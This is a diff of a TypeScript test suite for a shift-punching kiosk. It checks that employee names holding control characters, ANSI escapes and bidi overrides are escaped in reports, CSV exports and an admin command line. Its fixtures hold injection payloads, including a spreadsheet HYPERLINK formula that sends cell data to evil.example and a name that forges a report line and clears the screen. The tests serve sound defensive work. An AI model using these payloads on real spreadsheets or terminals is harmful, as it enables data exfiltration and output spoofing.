@@ -10,7 +10,20 @@ import { HOUR, KioskFixture, SITE_ZONE } from './support/kiosk-fixture.ts';
 
 // What a terminal acts on: C0, DEL, C1, line separators, bidi controls. Any of them in printed
 // output means a client's text could draw on the administrator's screen.
-const RAW_CONTROL = /[\u0000-\u001f\u007f-\u009f\u2028\u2029\u202a-\u202e\u2066-\u2069]/u;
+function rawControls(text: string): string[] {
+  // Code points, not grapheme clusters: each control character is its own code point.
+  return Array.from(text).filter((character) => {
+    const code = character.codePointAt(0) ?? 0;
+    return (
+      code < 0x20 ||
+      (code >= 0x7f && code <= 0x9f) ||
+      code === 0x2028 ||
+      code === 0x2029 ||
+      (code >= 0x202a && code <= 0x202e) ||
+      (code >= 0x2066 && code <= 0x2069)
+    );
+  });
+}
 
 // A name that, printed raw, ends the report line, forges one of its own and clears the screen.
 const FORGED_LINE = 'Mallory\n2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\u001b[2J';
@@ -56,7 +69,7 @@ describe.each(databaseKinds())('names sent to the kiosk API on $label', (kind) =
     'refuses a punch whose name holds $label, and stores nothing',
     async ({ name }) => {
       const answer = await punchWithName(body(name));
-      expect({ status: answer.statusCode, body: answer.json() }).toEqual({
+      expect({ status: answer.statusCode, body: answer.json<unknown>() }).toEqual({
         status: 400,
         body: { error: 'bad_request' },
       });
@@ -136,7 +149,7 @@ describe.each(databaseKinds())('stored text in the report on $label', (kind) => 
       maxShiftMs: 16 * HOUR,
     });
     const lines = formatReport(report, SITE_ZONE).split('\n');
-    for (const line of lines) expect(line).not.toMatch(RAW_CONTROL);
+    expect(lines.flatMap(rawControls)).toEqual([]);
     expect(lines).toEqual([
       `2024-03-05  #${alice.id} Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E}: 08:00-open; 0.00 h`,
       '',
@@ -147,7 +160,7 @@ describe.each(databaseKinds())('stored text in the report on $label', (kind) => 
     ]);
 
     const csv = reportCsv(report, SITE_ZONE);
-    expect(csv).not.toMatch(/[\u0000-\u0009\u000b\u000c\u000e-\u001f\u007f-\u009f\u202a-\u202e]/u);
+    expect(csv.split('\r\n').flatMap(rawControls)).toEqual([]);
     expect(csv.split('\r\n').slice(1)).toEqual([
       `shift,${alice.id},Mallory\\u{A}2024-03-05  #1 Alice Martin: 08:00-17:00; 9.00 h\\u{1B}[2J\\u{202E},2024-03-05,08:00,,0.00,open_shift`,
       `refused,999,"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")",2024-03-05,2024-03-05T08:00:00.000,,,not_verified`,
@@ -230,7 +243,7 @@ describe('names on the admin command line', () => {
       await store.close();
     }
     expect(await run('list')).toBe(0);
-    expect(output.slice(0, -1)).not.toMatch(RAW_CONTROL);
+    expect(rawControls(output.slice(0, -1))).toEqual([]);
     expect(output.split('\n')).toEqual([
       expect.stringMatching(
         /^ {4}1 {2}active {4}since \d{4}-\d{2}-\d{2} {2}Mallory\\u\{A\}2024-03-05 {2}#1 Alice Martin: 08:00-17:00; 9\.00 h\\u\{1B\}\[2J$/,
